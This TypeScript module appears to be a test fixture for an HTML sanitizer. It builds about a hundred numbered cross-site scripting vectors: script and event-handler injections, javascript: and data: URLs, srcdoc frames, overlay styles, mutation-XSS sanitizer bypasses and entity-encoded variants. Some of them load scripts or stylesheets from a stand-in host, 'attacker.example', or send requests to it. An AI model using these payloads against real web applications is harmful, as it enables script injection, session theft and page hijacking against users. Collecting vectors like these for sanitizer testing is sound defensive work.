// Hostile inputs, as a service reply, an operator's paste or an upload could bring them. Every
// vector names itself by its number in what it would run: `alert(n)`, `top.__xss(n)`, a request
// to the attacker's origin ending in `/n`, or a move of the app's window there.

export const ATTACKER = 'https://attacker.example'

export interface Vector {
  id: number
  kind: 'script' | 'handler' | 'url' | 'srcdoc' | 'style' | 'mutation' | 'encoded' | 'broken'
  name: string
  text: string
}

type Make = (n: number) => string
const b64 = (s: string) => Buffer.from(s).toString('base64')
// "alert(n)" written with decimal references, as an editor that escapes everything would.
const refs = (s: string) => [...s].map((ch) => `&#${ch.charCodeAt(0)};`).join('')
const hexRefs = (s: string) => [...s].map((ch) => `&#x${ch.charCodeAt(0).toString(16)};`).join('')

const table: [Vector['kind'], string, Make][] = [
  // Scripts.
  ['script', 'script element', (n) => `<script>alert(${n})</script>`],
  ['script', 'script from the attacker', (n) => `<SCRIPT SRC=${ATTACKER}/${n}.js></SCRIPT>`],
  ['script', 'module script', (n) => `<script type="module">top.__xss(${n})</script>`],
  ['script', 'svg script', (n) => `<svg><script>alert(${n})</script></svg>`],
  ['script', 'svg script with an href', (n) => `<svg><script href="data:text/javascript,alert(${n})"></script></svg>`],
  ['script', 'object with a script page', (n) => `<object data="data:text/html;base64,${b64(`<script>parent.alert(${n})</script>`)}"></object>`],
  ['script', 'embed of a script picture', (n) => `<embed src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="alert(${n})"/>`)}">`],
  ['script', 'stylesheet from the attacker', (n) => `<link rel="stylesheet" href="${ATTACKER}/${n}.css">`],
  ['script', 'refresh to a script address', (n) => `<meta http-equiv="refresh" content="0;url=javascript:alert(${n})">`],
  ['script', 'refresh to the attacker', (n) => `<meta http-equiv="refresh" content="0;url=${ATTACKER}/${n}">`],
  // Event handlers.
  ['handler', 'img onerror', (n) => `<img src=x onerror=alert(${n})>`],
  ['handler', 'img onerror marker', (n) => `<img src="x" onerror="top.__xss(${n})">`],
  ['handler', 'img onerror fetch', (n) => `<img src=x onerror="fetch('${ATTACKER}/${n}')">`],
  ['handler', 'svg onload', (n) => `<svg onload=alert(${n})>`],
  ['handler', 'svg animate onbegin', (n) => `<svg><animate onbegin=alert(${n}) attributeName=x dur=1s></svg>`],
  ['handler', 'body onload', (n) => `<body onload=alert(${n})>`],
  ['handler', 'details ontoggle', (n) => `<details open ontoggle=alert(${n})><summary>展开</summary></details>`],
  ['handler', 'autofocus onfocus', (n) => `<input autofocus onfocus=alert(${n})><a href="#" autofocus onfocus=top.__xss(${n})>焦点</a>`],
  ['handler', 'video source onerror', (n) => `<video><source onerror="alert(${n})"></video>`],
  ['handler', 'audio onerror', (n) => `<audio src=x onerror=alert(${n})></audio>`],
  ['handler', 'marquee onstart', (n) => `<marquee onstart=alert(${n})>滚动</marquee>`],
  ['handler', 'onclick on a paragraph', (n) => `<p onclick="alert(${n})">点这里</p>`],
  ['handler', 'onmouseover over everything', (n) => `<div onmouseover=alert(${n}) style="position:fixed;inset:0;z-index:2147483647">移过来</div>`],
  ['handler', 'mixed-case handler', (n) => `<iMg SrC=x OnErRoR=alert(${n})>`],
  ['handler', 'handler after a slash', (n) => `<img/src=x/onerror=alert(${n})>`],
  ['handler', 'handler glued to a quote', (n) => `<img src="x"onerror="alert(${n})">`],
  ['handler', 'handler after a line break', (n) => `<img src=x\nonerror=alert(${n})>`],
  ['handler', 'frameset onload', (n) => `<frameset onload=alert(${n})>`],
  ['handler', 'style element onload', (n) => `<style onload=alert(${n})></style>`],
  // Script and other addresses in every attribute that takes one.
  ['url', 'anchor javascript:', (n) => `<a href="javascript:alert(${n})">链接</a>`],
  ['url', 'anchor mixed-case scheme', (n) => `<a href="JaVaScRiPt:alert(${n})">链接</a>`],
  ['url', 'anchor scheme as references', (n) => `<a href="${refs('javascript')}:alert(${n})">链接</a>`],
  ['url', 'anchor scheme with a tab', (n) => `<a href="java&#x09;script:alert(${n})">链接</a>`],
  ['url', 'anchor scheme after controls', (n) => `<a href=" &#14; javascript:alert(${n})">链接</a>`],
  ['url', 'anchor scheme with a named colon', (n) => `<a href="javascript&colon;alert(${n})">链接</a>`],
  ['url', 'anchor data: page', (n) => `<a href="data:text/html,<script>alert(${n})</script>">链接</a>`],
  ['url', 'anchor vbscript:', (n) => `<a href="vbscript:msgbox(${n})">链接</a>`],
  ['url', 'anchor to the attacker on top', (n) => `<a href="${ATTACKER}/${n}" target="_top">官网</a>`],
  ['url', 'scheme-relative anchor', (n) => `<a href="//attacker.example/${n}">官网</a>`],
  ['url', 'image-map area', (n) => `<img src="/app/vokiDigitalHuman/image/empty-default.png" usemap="#m${n}" width="40" height="40"><map name="m${n}"><area shape="default" href="javascript:alert(${n})"></map>`],
  ['url', 'svg anchor xlink:href', (n) => `<svg width="60" height="30"><a xlink:href="javascript:alert(${n})"><text x="5" y="20">矢量</text></a></svg>`],
  ['url', 'svg anchor href', (n) => `<svg width="60" height="30"><a href="javascript:alert(${n})"><text x="5" y="20">矢量</text></a></svg>`],
  ['url', 'svg anchor href by animation', (n) => `<svg width="60" height="30"><a><set attributeName="href" to="javascript:alert(${n})"/><text x="5" y="20">矢量</text></a></svg>`],
  ['url', 'mathml href', (n) => `<math><mi href="javascript:alert(${n})" xlink:href="javascript:alert(${n})">x</mi></math>`],
  ['url', 'form action', (n) => `<form action="javascript:alert(${n})"><button>提交</button></form>`],
  ['url', 'button formaction', (n) => `<button formaction="javascript:alert(${n})">提交</button>`],
  ['url', 'iframe javascript:', (n) => `<iframe src="javascript:alert(${n})"></iframe>`],
  ['url', 'iframe data: page', (n) => `<iframe src="data:text/html,<script>parent.alert(${n})</script>"></iframe>`],
  ['url', 'img javascript:', (n) => `<img src="javascript:alert(${n})">`],
  ['url', 'video poster javascript:', (n) => `<video poster="javascript:alert(${n})"></video>`],
  ['url', 'base javascript:', (n) => `<base href="javascript:alert(${n})//"><a href="x">相对</a>`],
  ['url', 'srcset to the attacker', (n) => `<img srcset="${ATTACKER}/${n}.png 1x">`],
  ['url', 'svg image javascript:', (n) => `<svg><image href="javascript:alert(${n})"/></svg>`],
  ['url', 'svg use of a script picture', (n) => `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="alert(${n})"/></svg>`)}#x"/></svg>`],
  ['url', 'ping to the attacker', (n) => `<a href="https://img.example/" ping="${ATTACKER}/${n}">图</a>`],
  // Frames with their own document.
  ['srcdoc', 'srcdoc script', (n) => `<iframe srcdoc="<script>parent.alert(${n})</script>"></iframe>`],
  ['srcdoc', 'srcdoc escaped handler', (n) => `<iframe srcdoc="&lt;img src=x onerror=parent.alert(${n})&gt;"></iframe>`],
  ['srcdoc', 'srcdoc in capitals', (n) => `<IFRAME SRCDOC="&#60;script&#62;parent.top.__xss(${n})&#60;/script&#62;"></IFRAME>`],
  // Styles that cover, hide, load or run.
  ['style', 'fixed cover', () => '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">盖住</div>'],
  ['style', 'background from the attacker', (n) => `<div style="background:url(${ATTACKER}/${n}.png)">背景</div>`],
  ['style', 'expression', (n) => `<p style="color:expression(alert(${n}))">旧写法</p>`],
  ['style', 'style import from the attacker', (n) => `<style>@import '${ATTACKER}/${n}.css';</style>`],
  ['style', 'style that hides the app', () => '<style>body, .kit-host { display: none !important }</style>'],
  ['style', 'huge scale', () => '<div style="transform:scale(50);transform-origin:0 0">放大</div>'],
  ['style', 'huge text', () => '<span style="font-size:9999px;line-height:9999px">大字</span>'],
  ['style', 'negative margin', () => '<div style="margin-top:-2000px;margin-left:-2000px;width:5000px;height:5000px;background:#000">上移</div>'],
  ['style', 'class of an app overlay', () => '<div class="van-overlay kit-host" style="z-index:9999">类名</div>'],
  ['style', 'dialog open', () => '<dialog open>弹窗</dialog>'],
  ['style', 'popover', () => '<div popover id="p" style="inset:0">弹出</div><button popovertarget="p">打开</button>'],
  ['style', 'legacy sizes', () => '<table width="5000" height="5000" background="https://img.example/b.png"><tr><td>宽表</td></tr></table>'],
  // Mutation and namespace confusion.
  ['mutation', 'svg paragraph style', (n) => `<svg></p><style><a id="</style><img src=1 onerror=alert(${n})>">`],
  ['mutation', 'mathml table mglyph style', (n) => `<math><mtext><table><mglyph><style><img src=x onerror=alert(${n})>`],
  ['mutation', 'nested forms mathml', (n) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(${n})>`],
  ['mutation', 'noscript title', (n) => `<noscript><p title="</noscript><img src=x onerror=alert(${n})>">`],
  ['mutation', 'svg style img', (n) => `<svg><style><img src=x onerror=alert(${n})></style></svg>`],
  ['mutation', 'mathml style img', (n) => `<math><style><img src=x onerror=alert(${n})></style></math>`],
  ['mutation', 'svg foreignObject', (n) => `<svg><foreignObject><img src=x onerror=alert(${n})></foreignObject></svg>`],
  ['mutation', 'mglyph textarea path', (n) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(${n}) src=1>">`],
  ['mutation', 'svg cdata', (n) => `<svg><![CDATA[><img src=x onerror=alert(${n})>]]></svg>`],
  ['mutation', 'comment trick', (n) => `<!--><img src=x onerror=alert(${n})>-->`],
  ['mutation', 'xmp attribute', (n) => `<xmp><img alt="</xmp><img src=x onerror=alert(${n})>">`],
  ['mutation', 'textarea attribute', (n) => `<textarea><img title="</textarea><img src=x onerror=alert(${n})>"></textarea>`],
  ['mutation', 'title element', (n) => `<title><img src=x onerror=alert(${n})></title>`],
  ['mutation', 'template content', (n) => `<template><img src=x onerror=alert(${n})></template>`],
  ['mutation', 'noembed attribute', (n) => `<noembed><img title="</noembed><img src=x onerror=alert(${n})>">`],
  ['mutation', 'clobbering names', () => '<img name="getElementById"><form id="app"></form><a id="__xss" href="https://img.example/">覆盖</a>'],
  // Entity-encoded forms.
  ['encoded', 'escaped script as text', (n) => `&lt;script&gt;alert(${n})&lt;/script&gt;`],
  ['encoded', 'handler body as references', (n) => `<img src=x onerror="${refs(`alert(${n})`)}">`],
  ['encoded', 'handler body as hex references', (n) => `<img src=x onerror="${hexRefs(`alert(${n})`)}">`],
  ['encoded', 'handler body as padded references', (n) => `<img src=x onerror="${[...`alert(${n})`].map((c) => `&#000000${c.charCodeAt(0)}`).join('')}">`],
  ['encoded', 'script address as hex references', (n) => `<a href="${hexRefs(`javascript:alert(${n})`)}">链接</a>`],
  // Broken markup.
  ['broken', 'unclosed img', (n) => `<img src=x onerror=alert(${n})`],
  ['broken', 'doubled angle', (n) => `<<script>alert(${n});//<</script>`],
  ['broken', 'split script', (n) => `<scr<script>ipt>alert(${n})</scr</script>ipt>`],
  ['broken', 'attribute break-out', (n) => `"><script>alert(${n})</script>`],
  ['broken', 'single-quote break-out', (n) => `'><img src=x onerror=alert(${n})>`],
  ['broken', 'closing the document', (n) => `</p></div></body></html><script>alert(${n})</script>`],
  ['broken', 'unclosed anchor', (n) => `<a href="javascript:alert(${n})"<b>未闭合`],
  ['broken', 'null in a tag', (n) => `<img src=x o\u0000nerror=alert(${n})><scr\u0000ipt>alert(${n})</scr\u0000ipt>`],
  // Bare addresses, for the fields that take one (pictures, links).
  ['url', 'bare javascript:', (n) => `javascript:alert(${n})`],
  ['url', 'bare data: page', (n) => `data:text/html,<script>alert(${n})</script>`],
  ['url', 'bare vbscript:', (n) => `vbscript:msgbox(${n})`],
  ['url', 'bare mixed-case script address', (n) => `JaVaScRiPt:top.__xss(${n})`],
  ['url', 'bare path that names another host', (n) => `/\\${new URL(ATTACKER).host}/${n}.png`],
]

export const vectors: Vector[] = table.map(([kind, name, make], i) => ({ id: i + 1, kind, name, text: make(i + 1) }))

if (new Set(vectors.map((v) => v.text)).size !== vectors.length) throw new Error('two vectors are the same')
